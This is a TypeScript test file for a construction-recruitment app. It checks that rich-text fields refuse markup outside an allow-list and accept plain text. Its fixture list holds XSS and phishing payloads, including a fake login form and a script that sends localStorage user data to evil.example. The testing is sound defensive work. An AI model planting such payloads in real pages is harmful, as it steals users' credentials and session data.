// Fields the app shows as rich text are checked at publishing: markup outside the app's
// allow-list is refused with a message naming the field and what is not allowed, and nothing is
// stored; plain text and the allowed markup pass.

import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { as, DEMO_COMPANY, DEMO_PLAIN, login, startServer, type TestServer } from './helpers.ts'

/**
 * One server and two logged-in callers serve all tests here, so the cases share one database:
 * refused posts must leave it as it was, while the accepted ones add rows to it.
 */
let s: TestServer
let company: ReturnType<typeof as>
let plain: ReturnType<typeof as>
/**
 * Set in beforeAll, after the writers table has been built at load time. The body functions read
 * ownPost.id only when a test calls them, so it is filled by then.
 */
let ownPost: { id: number }
beforeAll(async () => {
  s = await startServer()
  company = as(s, (await login(s, DEMO_COMPANY)).token)
  plain = as(s, (await login(s, DEMO_PLAIN)).token)
  // The edit case needs an existing row that the sending account owns, so the demo data must hold
  // at least one channel 14 post of this company.
  ownPost = (await company('/api/mine/recruitworkers', { page: 1, channel_id: 14 })).data.list[0]
})
afterAll(() => s.close())

/**
 * Ordering by id makes two snapshots of unchanged data the same string. The ledger is included, so
 * a refused request that still wrote a ledger entry is caught too.
 */
async function snapshot(): Promise<string> {
  const tables = ['posts', 'company_auths', 'consult_messages', 'ledger'] as const
  return JSON.stringify(await Promise.all(tables.map((t) => s.db.selectFrom(t).selectAll().orderBy('id').execute())))
}

const where = { province_id: '440000', city_id: '440300', area_id: '440305', address: '科技园', username: '张工', mobile: '13912345678', is_top: 0, days: 1 }
/**
 * Each row holds a label, the sending account, the path, the field name expected in the message,
 * and a function that puts the content into an otherwise complete body. Keep the other fields
 * valid, or a different refusal would break the exact match on desc.
 */
const writers: [string, 'company' | 'plain', string, string, (content: string) => Record<string, unknown>][] = [
  ['a recruitment post', 'company', '/api/info/postInfo', '描述', (content) => ({ ...where, channel_id: 14, title: '招工', content, work_type: 2, pictures: '' })],
  ['an edited recruitment post', 'company', '/api/info/postInfo', '描述', (content) => ({ ...where, id: ownPost.id, channel_id: 14, title: '招工', content, work_type: 2, pictures: '' })],
  ['a project', 'company', '/api/project/postInfo', '描述', (content) => ({ ...where, title: '分包', content, work_type: '', duration: 90, money: 5000, images: '', annex_id: '' })],
  ['a material', 'company', '/api/Material/postInfo', '描述', (content) => ({ ...where, title: '钢筋', content, work_type: '', price: 10, sale_unit: '吨', total_num: 5, images: '' })],
  ['a company description', 'plain', '/api/mine/companyAuth', '企业简介', (company_desc) => ({ company_name: '某公司', company_desc, province_id: '420000', city_id: '420100', district_id: '', real_name: '张三', mobile: '13900070009', pictures: '' })],
  ['a consulting message', 'plain', '/api/mine/consult', '咨询内容', (content) => ({ content, type: 'text' })],
]

/**
 * The last column is what the message must name: an element, an attribute, or a link address after
 * its entities are decoded (jav&#x61;script reads as javascript). Where several parts are
 * forbidden only the first is expected, as with the form, which also holds an input and a button.
 */
const hostile: [string, string, string][] = [
  ['a fake login form', '<form action="https://evil.example/steal"><input name="password"><button>登录</button></form>', '<form>'],
  ['a covering style', '<div style="position:fixed;inset:0;z-index:9999;background:#fff">请重新登录</div>', 'style属性'],
  ['a script', '<p>招工</p><script>fetch("//evil.example?"+localStorage.userinfo)</script>', '<script>'],
  ['an event handler', '<img src="/uploads/a.png" onerror="alert(1)">', 'onerror属性'],
  ['a frame', '<iframe src="https://evil.example"></iframe>', '<iframe>'],
  ['a script address behind entities', '<a href="jav&#x61;script:alert(1)">点我</a>', '链接地址 javascript:alert(1)'],
  ['a class borrowing the app\'s styles', '<div class="van-overlay">x</div>', 'class属性'],
  ['an SVG', '<svg><a href="javascript:alert(1)"><text>x</text></a></svg>', '<svg>'],
  ['a style sheet', '<style>body{display:none}</style>', '<style>'],
]

describe('rich text at publishing', () => {
  // Six writers times nine fragments give 54 refusal tests.
  for (const [what, who, path, label, body] of writers) {
    it.each(hostile)(`refuses ${what} with %s`, async (_label, content, named) => {
      const before = await snapshot()
      const r = await (who === 'company' ? company : plain)(path, body(content))
      expect(r).toMatchObject({ code: 400, desc: `${label}含有不允许的内容：${named}` })
      expect(await snapshot()).toBe(before)
    })
  }

  it.each([
    ['plain text with angle brackets', '工资<5000元，3>2，a&b'],
    ['the allowed markup', '<p>要求：</p><ul><li><b>木工</b> 3 人</li></ul><table><tr><td>工期</td><td>30天</td></tr></table><a href="https://example.cn" title="说明">说明</a><img src="/uploads/x.png" alt="图">'],
  ])('takes %s unchanged', async (_label, content) => {
    const r = await company('/api/info/postInfo', { ...where, channel_id: 14, title: '招工', content, work_type: 2, pictures: '' })
    expect(r.code).toBe(200)
    // Reading the post back through the detail endpoint covers storing and serving together: angle
    // brackets and ampersands must return unescaped.
    expect((await s.post('/api/info/detail', { id: r.data.id })).data.info.content).toBe(content)
  })

  // A standard's number in angle brackets is no markup: every writer keeps it as written, and a
  // list row shows it.
  const standards = '按<GB50205>及<GB/T 50300-2013>验收，<p>材料</p>'
  for (const [what, who, path, , body] of writers) {
    it(`takes ${what} with a standard's number in angle brackets`, async () => {
      const r = await (who === 'company' ? company : plain)(path, body(standards))
      // (The company description's form still wants its licence: only the text is judged here.)
      expect(r.desc).not.toContain('含有不允许的内容')
    })
  }

  it("keeps a standard's number in a project's detail and its list row", async () => {
    const r = await company('/api/project/postInfo', { ...where, title: '钢结构分包', content: standards, work_type: '', duration: 90, money: 5000, images: '', annex_id: '' })
    expect((await s.post('/api/project/detail', { id: r.data.id })).data.info.content).toBe(standards)
    const mine = (await company('/api/mine/recruitworkers', { page: 1, channel_id: 2 })).data.list
    expect(mine.find((row: { id: number }) => row.id === r.data.id).content).toBe('按<GB50205>及<GB/T 50300-2013>验收，材料')
  })
})
